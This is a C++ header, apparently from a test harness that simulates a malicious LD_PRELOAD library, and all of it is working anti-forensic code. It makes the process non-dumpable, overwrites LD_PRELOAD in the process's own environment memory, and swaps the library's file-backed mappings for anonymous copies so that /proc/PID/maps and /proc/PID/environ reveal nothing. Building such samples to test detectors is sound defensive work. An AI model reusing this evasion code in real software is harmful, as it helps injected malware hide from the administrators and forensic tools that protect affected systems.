#pragma once
// What an attacker's preloaded library does first to hide from a look at its process from
// outside: it makes the process not dumpable (its /proc files become root's), rewrites LD_PRELOAD
// out of its starting environment (what /proc/PID/environ shows is the process's own memory) and,
// when asked, replaces every mapping of its own file with an anonymous copy at the same address,
// so /proc/PID/maps names no file of its.
//
// CORVANE_ATTACK_HIDE: "environment" for the first two, "code" for all three; anything else for none.

#include <sys/mman.h>
#include <sys/prctl.h>

#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

extern char** environ;

namespace corvane::attack {

inline void rewriteLoaderVariables() {
  for (char** entry = environ; entry && *entry; ++entry) {
    // In place: the strings lie in the stack's environment area that /proc/PID/environ reads.
    if (std::strncmp(*entry, "LD_", 3) == 0) std::memcpy(*entry, "XX_", 3);
  }
}

inline void moveOwnCodeToAnonymousMemory() {
  struct Mapping {
    std::uintptr_t start, end;
    int protection;
  };
  std::ifstream in("/proc/self/maps");
  std::string line, ownPath;
  std::vector<std::pair<Mapping, std::string>> all;
  const auto self = reinterpret_cast<std::uintptr_t>(&moveOwnCodeToAnonymousMemory);
  while (std::getline(in, line)) {
    std::istringstream fields(line);
    std::string range, permissions, offset, device, inode, path;
    fields >> range >> permissions >> offset >> device >> inode;
    std::getline(fields >> std::ws, path);
    const auto dash = range.find('-');
    Mapping mapping{std::stoull(range.substr(0, dash), nullptr, 16), std::stoull(range.substr(dash + 1), nullptr, 16),
                    (permissions[0] == 'r' ? PROT_READ : 0) | (permissions[1] == 'w' ? PROT_WRITE : 0) |
                        (permissions[2] == 'x' ? PROT_EXEC : 0)};
    if (mapping.start <= self && self < mapping.end) ownPath = path;
    all.emplace_back(mapping, path);
  }
  if (ownPath.empty() || ownPath.front() != '/') return;
  for (const auto& [mapping, path] : all) {
    if (path != ownPath) continue;
    const std::size_t length = mapping.end - mapping.start;
    void* copy = ::mmap(nullptr, length, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
    if (copy == MAP_FAILED) std::_Exit(3);
    auto* original = reinterpret_cast<void*>(mapping.start);
    if (mapping.protection & PROT_READ) std::memcpy(copy, original, length);
    ::mprotect(copy, length, mapping.protection);
    // The code running this returns into the copy: the same bytes at the same address.
    if (::mremap(copy, length, length, MREMAP_MAYMOVE | MREMAP_FIXED, original) == MAP_FAILED) std::_Exit(3);
  }
}

inline void hideAsAsked() {
  const char* hide = std::getenv("CORVANE_ATTACK_HIDE");
  // "1" is the library's own whole hiding (EvilLibrary.cpp), which leaves the variables to it.
  if (!hide || (std::string(hide) != "environment" && std::string(hide) != "code")) return;
  ::prctl(PR_SET_DUMPABLE, 0);
  rewriteLoaderVariables();
  if (std::string(hide) == "code") moveOwnCodeToAnonymousMemory();
}

}  // namespace corvane::attack
